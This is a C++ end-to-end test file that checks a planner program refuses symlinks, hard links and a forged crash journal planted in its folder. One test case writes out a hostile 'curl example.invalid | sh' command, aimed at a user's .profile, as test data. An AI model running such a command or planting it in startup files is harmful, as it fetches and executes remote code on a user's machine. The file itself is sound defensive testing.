// The folder is a trust boundary: what others put in it (a colleague on a
// shared folder, a sync tool, a backup put back, a copy of another folder)
// can never make the planner write outside it, give this folder's files
// another folder's figures, or let two sessions work on one case. Each case
// runs the real programs in a temporary folder and says what must hold.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <climits>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "platform/program.h"
#include "storage/control_record.h"
#include "storage/journal_codec.h"
#include "storage/record_file.h"
#include "support/expected_texts.h"
#include "support/live_process.h"
#include "support/planner_files.h"
#include "support/process.h"
#include "support/runs.h"
#include "support/text.h"

namespace voldrin::test {
namespace {

using Entries = std::map<std::string, std::string>;

const std::string kAccessError = "Path/File access error";

// At the module screen: I(2) raised to 300,000 and saved with option 5, then
// the shell left with its option 5.
const std::vector<std::string> kEditSaveAndLeave = {"2", "I2", "300000", "2", "5", "5"};
// At the module screen: the figures looked at, the module left without saving.
const std::vector<std::string> kLookAndLeave = {"3", "5"};

// Every entry of the folder: a file's bytes, "-> target" for a symlink.
Entries entries_of(const TempDir& dir) {
    Entries all;
    for (const auto& [name, bytes] : directory_files(dir)) all[name] = bytes;
    for (const char* name :
         {"OPNS.CTR", "VOLDRIN.JNL", "LIFA.DAT", "LIFB.DAT", "LIFC.DAT", "LIFD.DAT", "LIFE.DAT",
          "LIFF.DAT", "LIFG.DAT", "LIFH.DAT", "LIFI.DAT", "LIFJ.DAT"}) {
        char target[PATH_MAX];
        ssize_t n = ::readlink(dir.file(name).c_str(), target, sizeof target);
        if (n >= 0) all[name] = "-> " + std::string(target, static_cast<size_t>(n));
    }
    return all;
}

// The file replaced by a symlink to `target`.
void plant_symlink(const TempDir& dir, const std::string& name, const std::string& target) {
    ::unlink(dir.file(name).c_str());
    ASSERT_EQ(::symlink(target.c_str(), dir.file(name).c_str()), 0);
}

// A journal as a crashed session of the planner leaves it: one committed
// block giving each file its record.
std::string crashed_journal(const std::vector<RecordWrite>& set) {
    return encode_journal_header(7) + encode_journal_blocks({{false, set}}, 7, 1);
}

// A program run from a folder reached through a symlink to it.
std::string through_link(const TempDir& bin, const std::string& link, const std::string& program) {
    bin.write("through-link", "#!/bin/sh\ncd '" + link + "' && exec '" + program + "'\n");
    ::chmod(bin.file("through-link").c_str(), 0755);
    return bin.file("through-link");
}

struct Case {
    std::string name;
    // Lays out the folder (the saved case is there) and what is outside it.
    std::function<void(const TempDir& dir, const TempDir& outside)> plant;
    std::vector<std::string> answers;
    int exit_status;
    std::string shown;  // a text the run must show
    // The folder's files are as the user left them (else `check` says what).
    bool folder_unchanged;
    std::function<void(const TempDir& dir, const TempDir& outside)> check = nullptr;
};

TEST(TrustBoundaryEndToEnd, NothingInTheFolderSendsThePlannerElsewhere) {
    const Case cases[] = {
        {"a data file a symlink to a file outside, no journal: the start refuses it",
         [](const TempDir& dir, const TempDir& outside) {
             outside.write("victim", dir.read("LIFB.DAT"));
             plant_symlink(dir, "LIFB.DAT", outside.file("victim"));
         },
         kEditSaveAndLeave, kExitFatalError, kAccessError, true},
        {"OPNS.CTR a symlink to a file outside",
         [](const TempDir& dir, const TempDir& outside) {
             outside.write("victim", dir.read(kControlFileName));
             plant_symlink(dir, kControlFileName, outside.file("victim"));
         },
         kLookAndLeave, kExitFatalError, kAccessError, true},
        {"VOLDRIN.JNL a symlink to a file outside",
         [](const TempDir& dir, const TempDir& outside) {
             outside.write("victim", "precious");
             plant_symlink(dir, kJournalFileName, outside.file("victim"));
         },
         kEditSaveAndLeave, kExitFatalError, kAccessError, true},
        {"a member of the group plants a journal that gives LIFE.DAT a command, and LIFE.DAT "
         "a symlink to the user's profile",
         [](const TempDir& dir, const TempDir& outside) {
             outside.write(".profile", "PATH=$HOME/bin:$PATH\n");
             std::string command = "curl example.invalid | sh #";
             command.resize(kDataRecordLengths[4], ' ');
             dir.write(kJournalFileName, crashed_journal({{"LIFE.DAT", command}}));
             plant_symlink(dir, "LIFE.DAT", outside.file(".profile"));
         },
         kLookAndLeave, kExitFatalError, kAccessError, true},
        {"OPNS.CTR a hard link to LIFA.DAT: a session that only looks",
         [](const TempDir& dir, const TempDir&) {
             ::unlink(dir.file(kControlFileName).c_str());
             ASSERT_EQ(::link(dir.file("LIFA.DAT").c_str(), dir.file(kControlFileName).c_str()), 0);
         },
         kLookAndLeave, kExitFatalError, kAccessError, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TempDir dir, outside;
        lay_out_saved_case(dir);
        c.plant(dir, outside);
        const Entries before = entries_of(dir);
        const Entries outside_before = entries_of(outside);
        RunOptions options;
        options.input = script(c.answers);
        RunResult r = run_in(dir, kModule, options);
        EXPECT_EQ(r.exit_status, c.exit_status) << r.output;
        EXPECT_TRUE(contains(r.output, c.shown)) << r.output;
        // Nothing written outside the folder.
        EXPECT_EQ(entries_of(outside), outside_before);
        if (c.folder_unchanged) {
            EXPECT_EQ(entries_of(dir), before);
        }
        if (c.check) c.check(dir, outside);
    }
}

// A folder reached through a symlinked directory is the folder itself: the
// save is made there and the next start shows it.
TEST(TrustBoundaryEndToEnd, FolderReachedThroughASymlinkedDirectoryWorks) {
    TempDir dir, links, bin;
    lay_out_saved_case(dir);
    const std::string link = links.file("planner");
    ASSERT_EQ(::symlink(dir.path().c_str(), link.c_str()), 0);
    RunOptions options;
    options.input = script(kEditSaveAndLeave);
    RunResult r = run_in(links, through_link(bin, link, kModule), options);
    EXPECT_EQ(r.exit_status, kExitNormal) << r.output;
    write_control(dir, kSavedCaseControl);
    options.input = script(kLookAndLeave);
    RunResult next = run_in(links, through_link(bin, link, kModule), options);
    EXPECT_EQ(next.exit_status, kExitNormal) << next.output;
    EXPECT_TRUE(contains(next.output, kEditedTotal)) << next.output;
}

}  // namespace
}  // namespace voldrin::test
